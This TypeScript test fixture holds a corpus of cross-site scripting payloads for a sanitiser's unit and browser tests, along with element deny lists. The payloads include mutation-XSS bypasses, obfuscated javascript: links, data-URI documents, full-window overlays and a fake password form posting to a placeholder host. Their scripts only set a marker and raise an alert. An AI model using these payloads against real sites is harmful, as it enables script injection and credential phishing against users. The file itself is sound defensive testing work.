/**
 * Markup that tries to run script, shared by the sanitiser's unit test and the browser tests that put it
 * into every text the back end sends. Each payload that gets to run sets `top.__xss` to its number and
 * opens an alert, so a test sees both what ran and where.
 */

export interface XssPayload {
  /** What the payload tries, for the test's report. */
  name: string;
  html: string;
}

/** The script a payload runs: no spaces or quotes, so it fits wherever an attribute value or URL goes. */
export const ran = (n: number) => `(top.__xss=${n},top.alert(${n}))`;

const js = (n: number) => `javascript:${ran(n)}`;

export const XSS_CORPUS: readonly XssPayload[] = [
  { name: 'script element', html: `<script>${ran(1)}</script>` },
  { name: 'img onerror', html: `<img src=x onerror=${ran(2)}>` },
  { name: 'img onerror, quoted', html: `<img src="x" onerror="${ran(3)}" alt="">` },
  { name: 'svg onload', html: `<svg onload=${ran(4)}></svg>` },
  { name: 'script inside svg', html: `<svg><script>${ran(5)}</script></svg>` },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="<script>${ran(6)}</script>"></iframe>` },
  {
    name: 'iframe srcdoc with escaped markup',
    html: `<iframe srcdoc="&lt;img src=x onerror=${ran(7)}&gt;"></iframe>`,
  },
  { name: 'iframe with a javascript address', html: `<iframe src="${js(8)}"></iframe>` },
  { name: 'javascript link', html: `<a href="${js(9)}">open</a>` },
  { name: 'javascript link in mixed case', html: `<a href="JaVaScRiPt:${ran(10)}">open</a>` },
  { name: 'javascript link with a tab', html: `<a href="java&#x09;script:${ran(11)}">open</a>` },
  { name: 'javascript link as entities', html: `<a href="&#106;avascript:${ran(12)}">open</a>` },
  { name: 'javascript link after spaces', html: `<a href="  ${js(13)}">open</a>` },
  { name: 'svg link', html: `<svg><a xlink:href="${js(14)}"><text x="0" y="16">open</text></a></svg>` },
  { name: 'math link', html: `<math><a xlink:href="${js(15)}">open</a></math>` },
  { name: 'details ontoggle', html: `<details open ontoggle=${ran(16)}><summary>more</summary></details>` },
  { name: 'input onfocus', html: `<input autofocus onfocus=${ran(17)}>` },
  { name: 'body onload', html: `<body onload=${ran(18)}>` },
  { name: 'video source onerror', html: `<video><source onerror=${ran(19)}></video>` },
  { name: 'audio onerror', html: `<audio src=x onerror=${ran(20)}></audio>` },
  { name: 'svg animate onbegin', html: `<svg><animate onbegin=${ran(21)} attributeName=x dur=1s></svg>` },
  { name: 'object data', html: `<object data="${js(22)}"></object>` },
  { name: 'embed src', html: `<embed src="${js(23)}">` },
  { name: 'form action', html: `<form action="${js(24)}"><button>send</button></form>` },
  { name: 'button formaction', html: `<button formaction="${js(25)}">send</button>` },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${js(26)}">` },
  { name: 'base href', html: `<base href="${js(27)}//">` },
  {
    name: 'link to a data document',
    html: `<link rel="import" href="data:text/html,<script>${ran(28)}</script>">`,
  },
  {
    name: 'mutation through math and style',
    html: `<math><mtext><table><mglyph><style><img src=x onerror=${ran(30)}></style></mglyph></table></mtext></math>`,
  },
  { name: 'template content', html: `<template><img src=x onerror=${ran(31)}></template>` },
  { name: 'breaking out of an attribute', html: `"><img src=x onerror=${ran(32)}>` },
  { name: 'breaking out of a text area', html: `</textarea><script>${ran(33)}</script>` },
  { name: 'template syntax', html: `{{constructor.constructor('${ran(34)}')()}}` },
  {
    name: 'data link to a document',
    html: `<a href="data:text/html,<script>${ran(36)}</script>">open</a>`,
  },
  {
    name: 'data link to a document in base64',
    html: `<a href="data:text/html;base64,${btoa(`<script>${ran(37)}</script>`)}">open</a>`,
  },
  {
    name: 'svg use of a data document',
    html: `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${ran(38)}'/></svg>#x"></use></svg>`,
  },
  {
    name: 'image map link',
    html: `<img src=x usemap=#m><map name=m><area shape=default href="${js(39)}"></map>`,
  },
  {
    name: 'image map to another site',
    html: '<img src=x usemap=#n><map name=n><area shape=default href="https://collect.example.com/"></map>',
  },
  {
    name: 'link to another site in a new window',
    html: '<a href="https://collect.example.com/" target="_blank">site</a>',
  },
  {
    name: 'overlay over the whole window',
    html: '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(200,0,0,.2)">Tap to continue</div>',
  },
  {
    name: 'overlay through a style sheet',
    html: '<style>ion-header,ion-menu-button{visibility:hidden!important}body::after{content:"";position:fixed;inset:0}</style>',
  },
  {
    name: 'form asking for the password',
    html: '<form action="https://collect.example.com/"><label>Password <input type="password" name="password"></label><button>Log in</button></form>',
  },
  {
    name: 'svg with a handler on a child',
    html: `<svg><g><rect width=10 height=10 onclick=${ran(40)} /></g></svg>`,
  },
  // Last: these swallow whatever follows them once cleaned, so that every other payload gets its turn
  // where the whole corpus goes into one rich text.
  {
    name: 'mutation through noscript',
    html: `<noscript><p title="</noscript><img src=x onerror=${ran(29)}>"></noscript>`,
  },
  { name: 'unclosed img', html: `<img src=x onerror=${ran(35)}//` },
];

/** Element names that must never come out of server text, however the payloads were put together. */
export const FORBIDDEN_ELEMENTS = ['script', 'iframe', 'object', 'embed', 'base', 'meta', 'link', 'frame'];

/**
 * What rich text may keep of a payload nowhere: parts that send data or catch taps meant for the app,
 * and style sheets, which would style the whole app rather than the text.
 */
export const FORBIDDEN_IN_RICH_TEXT = ['form', 'input', 'button', 'select', 'textarea', 'label', 'style'];
